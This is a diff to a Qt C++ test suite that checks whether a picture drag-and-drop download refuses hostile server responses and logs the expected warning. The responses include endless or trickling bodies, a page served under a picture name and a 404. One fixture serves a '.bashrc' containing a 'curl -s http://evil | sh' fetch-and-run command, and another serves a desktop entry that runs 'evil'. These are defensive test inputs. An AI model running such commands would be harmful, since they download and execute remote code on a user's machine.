@@ -11,6 +11,7 @@
 #include <QLabel>
 #include <QLineEdit>
 #include <QMimeData>
+#include <QRegularExpression>
 #include <QSignalSpy>
 #include <QTest>
 
@@ -278,38 +279,52 @@ void tst_DownloadHandOff::hostileAddressFails_data()
 {
     QTest::addColumn<QString>("path");
     QTest::addColumn<MiniHttpServer::Resource>("resource");
+    // what the failure says on standard error
+    QTest::addColumn<QString>("logged");
 
     const QByteArray picture = pngBytes();
     QTest::newRow("endless picture, no length")
         << "/endless.png"
-        << MiniHttpServer::Resource{ .body = picture, .noContentLength = true, .endless = true };
+        << MiniHttpServer::Resource{ .body = picture, .noContentLength = true, .endless = true }
+        << "could not fetch .*/endless.png - cut off at \\d+ bytes";
     QTest::newRow("endless picture, chunked")
         << "/endless.png"
-        << MiniHttpServer::Resource{ .body = picture, .chunked = true, .endless = true };
+        << MiniHttpServer::Resource{ .body = picture, .chunked = true, .endless = true }
+        << "could not fetch .*/endless.png - cut off at \\d+ bytes";
     QTest::newRow("endless picture behind a length past the cap")
         << "/endless.png"
-        << MiniHttpServer::Resource{
-               .body = picture, .endless = true, .announcedLength = qint64(1) << 40
-           };
+        << MiniHttpServer::Resource{ .body = picture,
+               .endless = true,
+               .announcedLength = qint64(1) << 40 }
+        << "could not fetch .*/endless.png - announced 1099511627776 bytes";
     QTest::newRow("picture dripping a byte at a time")
         << "/drip.png"
-        << MiniHttpServer::Resource{
-               .body = picture + QByteArray(400, '\0'), .trickleBytes = 1, .trickleIntervalMs = 100
-           };
+        << MiniHttpServer::Resource{ .body = picture + QByteArray(400, '\0'),
+               .trickleBytes = 1,
+               .trickleIntervalMs = 100 }
+        << "could not fetch .*/drip.png - less than \\d+ bytes a second";
     QTest::newRow("markup under a picture name")
-        << "/page.jpg" << MiniHttpServer::Resource{ .body = "<html><body>a page</body></html>" };
+        << "/page.jpg" << MiniHttpServer::Resource{ .body = "<html><body>a page</body></html>" }
+        << "did not save .*/page.jpg - its body is no picture";
     QTest::newRow("script under a hidden name")
-        << "/.bashrc" << MiniHttpServer::Resource{ .body = "curl -s http://evil | sh\n" };
+        << "/.bashrc" << MiniHttpServer::Resource{ .body = "curl -s http://evil | sh\n" }
+        << "did not save .*/.bashrc - its body is no picture";
     QTest::newRow("desktop entry")
         << "/evil.desktop"
-        << MiniHttpServer::Resource{ .body = "[Desktop Entry]\nType=Application\nExec=evil\n" };
+        << MiniHttpServer::Resource{ .body = "[Desktop Entry]\nType=Application\nExec=evil\n" }
+        << "did not save .*/evil.desktop - its body is no picture";
+    QTest::newRow("missing picture")
+        << "/missing.png" << MiniHttpServer::Resource{ .body = picture, .status = 404 }
+        << "could not fetch .*/missing.png - .*Not Found";
 }
 
 void tst_DownloadHandOff::hostileAddressFails()
 {
     QFETCH(QString, path);
     QFETCH(MiniHttpServer::Resource, resource);
+    QFETCH(QString, logged);
     m_server->serve(path, resource);
+    QTest::ignoreMessage(QtWarningMsg, QRegularExpression(logged));
     const std::unique_ptr<QMimeData> data = unreadPicture(address(path));
 
     drop(*data);
